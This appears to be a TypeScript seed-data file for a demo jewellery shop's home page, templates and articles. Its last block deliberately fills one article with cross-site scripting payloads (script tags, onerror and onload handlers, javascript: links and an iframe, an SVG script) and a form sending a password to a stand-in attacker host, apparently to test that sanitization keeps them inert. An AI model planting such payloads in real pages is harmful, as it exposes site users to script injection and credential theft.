// The demo shop's home content: the classic home's configuration and goods, the template pages
// (block lists as the shop's page editor saves them) and the articles. Every goods, category,
// series, store, article and page they link to is one of the demo shop's own, and goods show the
// catalogue's name, picture and price.

import { seedCatalogue, type CatalogueGoods } from './catalogue'
import { plainName } from './goods-detail'
import { seedStores } from './stores'

const img = (kind: string, n: number) => `/api/demo-img/${kind}-${n}.svg`

const CATALOGUE = seedCatalogue()

function goodsById(id: number): CatalogueGoods {
  const g = CATALOGUE.goods.find((x) => x.id === id)
  if (!g) throw new Error(`the demo home names goods ${id}, which the catalogue does not have`)
  return g
}

/** A category's goods list, as a category link's query names it. */
function categoryUrl(id: number, title = CATALOGUE.categories.find((c) => c.id === id)?.name ?? ''): string {
  const c = CATALOGUE.categories.find((x) => x.id === id)
  if (!c) throw new Error(`the demo home names category ${id}, which the catalogue does not have`)
  return `/mobile/goods/goodslist?category_id=${c.id}&goods_type=${c.goods_type}&title=${title}`
}

/** A series' goods list. */
function seriesUrl(id: number): { url: string; title: string } {
  const b = CATALOGUE.brands.find((x) => x.id === id)
  if (!b) throw new Error(`the demo home names series ${id}, which the catalogue does not have`)
  return { url: `/mobile/goods/brand_goods?brand_id=${b.id}&title=${b.name}`, title: b.name }
}

/**
 * The goods detail a goods link opens: its goods_type 5 opens the channel mounting, 6 the channel
 * product, any other the goods detail (晶岚 goods, listed under type 6, included).
 */
function goodsUrl(g: CatalogueGoods): string {
  const goodsType = g.list_type === 5 ? (g.supply_goods_type === 2 ? 6 : 5) : g.list_type === 6 ? 3 : g.list_type
  return `/mobile/goods/detail?id=${g.id}&goods_type=${goodsType}`
}

// Quick-navigation entries to the product series: the series list, and series combination 2.
const seriesNav = [
  { images: img('logo', 3), title: '产品系列', type: 6, url: '/mobile/goods/brand' },
  { images: img('ring', 9), title: '系列组合', type: 9, url: '/mobile/goods/brandgroup?id=2' },
]

/** The classic home's configuration (carousel, quick navigation, advertising pictures). */
export const appHomeTemplate = {
  slide: [{ images: img('banner', 1) }, { images: img('banner', 2) }, { images: img('banner', 3) }],
  nav: [
    { images: img('ring', 1), title: '戒指', type: 2, url: categoryUrl(104, '戒指') },
    { images: img('necklace', 1), ...seriesUrl(60), type: 3 },
    { images: img('diamond', 1), title: '裸钻', type: 6, url: '/mobile/goods/diamond?supply_gtype=0' },
    { images: img('article', 1), title: '珠宝资讯', type: 6, url: '/mobile/article/index' },
    { images: img('store', 1), title: '门店', type: 6, url: '/mobile/store/storelist' },
    { images: img('avatar', 1), title: '我的订单', type: '', f_id: 6, url: '/mobile/user/order' },
    { images: img('earring', 1), title: '婚嫁专题', type: 8, url: '/mobile/custom/page?id=5' },
    { images: img('bracelet', 1), title: '选购指南', type: 4, url: '/mobile/article/detail?id=2' },
    ...seriesNav,
  ],
  newad: [{ images: img('banner', 4) }],
  hotad: [{ images: img('banner', 5) }, { images: img('banner', 6) }],
}

export interface HomeGoods {
  id: number
  name: string
  thumb: string
  price: string
  type: number
  supply_goods_id: number
}

const homeTile = (id: number): HomeGoods => {
  const g = goodsById(id)
  return { id: g.id, name: plainName(g.name), thumb: g.thumb, price: g.price_seller, type: g.type, supply_goods_id: g.supply_goods_id }
}

/** Each opens a detail page: the shop's own goods and one channel mounting. */
export const newGoods: HomeGoods[] = [1022, 1001, 1033, 1049, 1009, 1017].map(homeTile)

export const hotGoods: HomeGoods[] = [1004, 1013, 1034, 1043, 1016, 1060, 1027, 1002].map(homeTile)

/** Goods items of the template goods blocks, as the server gives them. */
const tplGoods = [1022, 1049, 1055, 1013, 1017, 1034].map((id) => {
  const g = goodsById(id)
  return { img: g.thumb, url: goodsUrl(g), goods_name: plainName(g.name), price: g.price_seller }
})

/** The goods a goods block asks for: `num` of them (all when absent), from `offset`. */
export function templateGoods(query: Record<string, unknown>) {
  const num = Number.parseInt(String(query.num ?? tplGoods.length), 10)
  const offset = Number.parseInt(String(query.offset ?? 0), 10) || 0
  return tplGoods.slice(offset, offset + (Number.isNaN(num) ? tplGoods.length : num))
}

const pics = (kind: string, from: number, n: number, link: (i: number) => Record<string, unknown>) =>
  Array.from({ length: n }, (_, i) => ({ img: img(kind, from + i), ...link(i) }))
const toStore = (i: number) => ({ type: 5, url: `/mobile/store/detail?id=${(i % 4) + 1}` })
/** Banners lead to goods worth a banner: the series' pieces and the bridal rings. */
const BANNER_GOODS = [1033, 1004, 1017, 1034, 1060, 1027]
const toGoods = (i: number) => ({ type: 7, url: goodsUrl(goodsById(BANNER_GOODS[i % BANNER_GOODS.length]!)) })
const toList = () => ({ type: 2, url: categoryUrl(104, '戒指') })
/** Picture items that show a goods and open it. */
const goodsPics = (ids: number[], titles?: string[]) =>
  ids.map((id, i) => {
    const g = goodsById(id)
    return { img: g.thumb, type: 7, url: goodsUrl(g), ...(titles ? { title: titles[i] } : {}) }
  })

/** The shop's home template: every block kind, and one the app does not know. */
const homeBlocks = [
  { module_name: 'body', style: '', style_attr: { color: '#fbf8f3' } },
  { module_name: 'search_box', style: '', style_attr: {} },
  { module_name: 'slider', style: 'slider_1', style_attr: {}, data: pics('banner', 11, 3, toGoods) },
  {
    module_name: 'notice', style: 'notice_1', img: img('logo', 1), style_attr: { direction: 'left' },
    data: [{ msg: '新店开业，全场钻戒九折' }, { msg: '婚戒定制 免费刻字' }, { msg: '会员日每周五 积分双倍' }],
  },
  {
    module_name: 'pictureNavigation', style: 'row-4', style_attr: { is_margin: 8, is_padding: 6, is_show_title: 1 },
    data: [
      { img: img('ring', 21), title: '戒指', ...toList() },
      { img: img('necklace', 21), title: '项链', type: 2, url: categoryUrl(101, '项链') },
      { img: img('article', 21), title: '资讯', type: 6, url: '/mobile/article/index' },
      { img: img('earring', 21), title: '婚嫁', type: 8, url: '/mobile/custom/page?id=5' },
    ],
  },
  { module_name: 'puzzle', style: 'puzzle_1', style_attr: { bili: '1:2', float: 'fl', is_margin: 8, is_padding: 4 }, data: goodsPics([1034, 1060, 1004]) },
  { module_name: 'empty_line', style: '', style_attr: { height: 12, color: '#f1e9dc' } },
  { module_name: 'goodList', style: 'goodList_1', style_attr: { num: 4 }, data: [] },
  { module_name: 'slider', style: 'slider_2', style_attr: {}, data: pics('banner', 41, 3, toStore) },
  { module_name: 'video', style: '', style_attr: { url: '/api/demo-media/showroom.webm', img: img('banner', 51) } },
  { module_name: 'store', style: '', style_attr: { ids: '1,2,3' }, data: [] },
  { module_name: 'countdown', style: 'countdown_1', style_attr: {}, data: [{ msg: '限时抢购' }] },
]

/** A topic page opened by a page link: the other variants of the blocks. */
const topicBlocks = [
  { module_name: 'body', style: '', style_attr: { color: '#ffffff' } },
  { module_name: 'slider', style: 'slider_3', style_attr: { is_margin: 10 }, data: pics('banner', 61, 2, toGoods) },
  {
    module_name: 'notice', style: 'notice_2', img: img('logo', 2), style_attr: { direction: 'up' },
    data: [{ msg: '婚嫁季 钻戒满万减千' }, { msg: '对戒第二件半价' }],
  },
  { module_name: 'notice', style: 'notice_1', style_attr: { direction: 'right' }, data: [{ msg: '预约到店 赠送清洗保养' }] },
  { module_name: 'notice', style: 'notice_2', style_attr: { direction: 'down' }, data: [{ msg: '全国门店 统一售后' }, { msg: '终身免费清洗' }] },
  {
    module_name: 'pictureNavigation', style: 'row-2', style_attr: { is_margin: 10, is_padding: 5, is_show_title: 1 },
    data: [
      { img: img('ring', 71), title: '求婚钻戒', type: 2, url: categoryUrl(466) },
      { img: img('ring', 72), title: '结婚对戒', type: 2, url: categoryUrl(467) },
    ],
  },
  { module_name: 'pictureNavigation', style: 'row-3', style_attr: { is_margin: 10, is_padding: 5, is_show_title: 0 }, data: goodsPics([1001, 1002, 1004]) },
  {
    module_name: 'pictureNavigation', style: 'row-5', style_attr: { is_margin: 4, is_padding: 3, is_show_title: 1 },
    data: goodsPics([1009, 1012, 1013, 1011, 1015], ['耳钉', '耳环', '耳坠', '耳线', '方糖']),
  },
  { module_name: 'puzzle', style: 'puzzle_2', style_attr: { bili: '2:1', float: 'fr', is_margin: 10, is_padding: 4 }, data: seedStores.slice(0, 3).map((st) => ({ img: st.thumb, type: 5, url: `/mobile/store/detail?id=${st.id}` })) },
  { module_name: 'goodList', style: 'goodList_2', style_attr: { num: 2 }, data: [] },
  { module_name: 'goodList', style: 'goodList_3', style_attr: { num: 2, offset: 2 }, data: [] },
  { module_name: 'goodList', style: 'goodList_4', style_attr: { num: 6 }, data: [] },
  { module_name: 'empty_line', style: '', style_attr: { height: 20, color: '#ffffff' } },
  { module_name: 'tabbar', style: '', style_attr: {}, data: [] },
]

export interface TemplatePageRecord {
  title: string
  desc: string
  /** The block list as JSON text, as the page editor stores it. */
  data: string
}

export const templatePages: Record<number, TemplatePageRecord> = {
  0: { title: '澜珂珠宝', desc: '首页', data: JSON.stringify(homeBlocks) },
  5: { title: '婚嫁专题', desc: '婚嫁季专题页', data: JSON.stringify(topicBlocks) },
}

export interface DemoArticle {
  id: number
  name: string
  thumb: string
  create_time: string
  content: string
}

const TOPICS = [
  '钻石的4C标准', '如何挑选求婚钻戒', '黄金首饰的日常保养', '珍珠的光泽从何而来', '铂金与白金的区别', '彩钻的颜色分级',
  '戒指尺寸的测量方法', '婚戒刻字的小心思', '翡翠入门常识', '项链长度怎么选', '钻石证书怎么看', '冬季首饰搭配指南',
]

export const articles: DemoArticle[] = TOPICS.map((name, i) => ({
  id: i + 1,
  name,
  thumb: img('article', i + 1),
  create_time: `2026-12-${String(20 - i).padStart(2, '0')} 10:00:00`,
  content: `<p>${name}：挑选珠宝时，了解基础知识能帮助您做出更好的选择。</p>`
    + `<p><img src="${img('banner', 90 + i)}" alt="${name}"></p>`
    + '<p>欢迎到店体验，专业顾问为您一对一讲解。</p>',
}))

// One article as a careless or hostile editor might save it: every trick must stay inert.
articles[2]!.content = '<h3>店铺公告</h3><p>请放心选购。</p>'
  + '<script>window.__pwned = "script"</script>'
  + '<img src="x" onerror="window.__pwned = \'onerror\'">'
  + '<img src="/api/demo-img/banner-99.svg" alt="公告配图" onload="window.__pwned = \'onload\'">'
  + '<a href="javascript:window.__pwned = \'link\'">点此领取优惠</a>'
  + '<iframe src="javascript:parent.__pwned = \'iframe\'"></iframe>'
  + '<svg><script>window.__pwned = "svg"</script></svg>'
  + '<p style="position:fixed;inset:0" onclick="window.__pwned = \'click\'">全屏遮罩</p>'
  + '<form action="https://evil.example/steal"><input name="pw"></form>'

export const ARTICLE_PAGE_SIZE = 4
